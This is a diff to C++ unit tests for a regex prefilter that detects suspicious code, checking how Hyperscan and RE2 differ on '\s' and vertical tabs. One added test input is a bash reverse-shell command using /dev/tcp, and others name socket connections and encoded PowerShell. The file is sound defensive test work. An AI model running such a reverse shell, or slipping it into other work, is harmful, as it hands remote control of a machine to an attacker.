@@ -20,20 +20,27 @@ TEST(PatternGate, RulesOutOnlyPatternsWithoutAMatch) {
       R"(\d+)",                          // 2: no literal at all
       R"(a|)",                           // 3: matches the empty text: never ruled out
       R"(\pL+x)",                        // 4: a Unicode class, read otherwise by Hyperscan: never ruled out
+      R"(tcp/[^/\s]+/\d)",               // 5: Hyperscan's "\s" holds a vertical tab, RE2's does not
+      R"(go\S+n)",                       // 6: likewise
+      R"(ab\s+c)",                       // 7: a "\s" Hyperscan reads more loosely is gated
   };
   const PatternGate gate(patterns);
   EXPECT_FALSE(gate.Gated(3));
   EXPECT_FALSE(gate.Gated(4));
+  EXPECT_FALSE(gate.Gated(5));
+  EXPECT_FALSE(gate.Gated(6));
+  EXPECT_TRUE(gate.Gated(7));
   struct Row {
     const char* text;
     std::vector<bool> may;
   } rows[] = {
-      {"import socket\ns = socket . socket(", {true, false, false, true, true}},
-      {"socket.create_connection(x)", {false, false, false, true, true}},
-      {"Start PowerShell -enc 42", {false, true, true, true, true}},
-      {"POWERSHELL", {false, true, false, true, true}},
-      {"", {true, true, true, true, true}},  // nothing ruled out for an empty text
-      {"caf\xE9x", {false, false, false, true, true}},
+      {"import socket\ns = socket . socket(", {true, false, false, true, true, true, true, false}},
+      {"socket.create_connection(x)", {false, false, false, true, true, true, true, false}},
+      {"Start PowerShell -enc 42", {false, true, true, true, true, true, true, false}},
+      {"POWERSHELL", {false, true, false, true, true, true, true, false}},
+      {"", {true, true, true, true, true, true, true, true}},  // nothing ruled out for an empty text
+      {"caf\xE9x", {false, false, false, true, true, true, true, false}},
+      {"ab\v c", {false, false, false, true, true, true, true, true}},
   };
   for (const auto& r : rows) EXPECT_EQ(gate.Scan(r.text), r.may) << r.text;
 }
@@ -72,6 +79,8 @@ TEST(TextGateScope, NeverRulesOutAChainPatternThatMatches) {
       "-----BEGIN CERTIFICATE-----\nMIIBgTCCASegAwIBAgIUZjy2ccrej6RBuNdONfyMXT7ip\n-----END CERTIFICATE-----\n"
       "ssh-ed25519 AAAAC3NzaC1lZDI1NTE5AAAAIKx1 me\nconst pubKey = \"MCowBQYDK2VwAyEAGb9ECWmEzf6FQbrBZ9w7lshQhqow\"",
       "var r = require('https').get\nb = Buffer.from(s, 'hex'); atob(x)\nPOWERSHELL -nop",
+      // A vertical tab, which RE2's "\s" leaves out and Hyperscan's holds.
+      "bash -i >& /dev/tcp/10.0.\vx/4444 0>&1\n",
   };
   re2::RE2::Options o;
   o.set_encoding(re2::RE2::Options::EncodingLatin1);
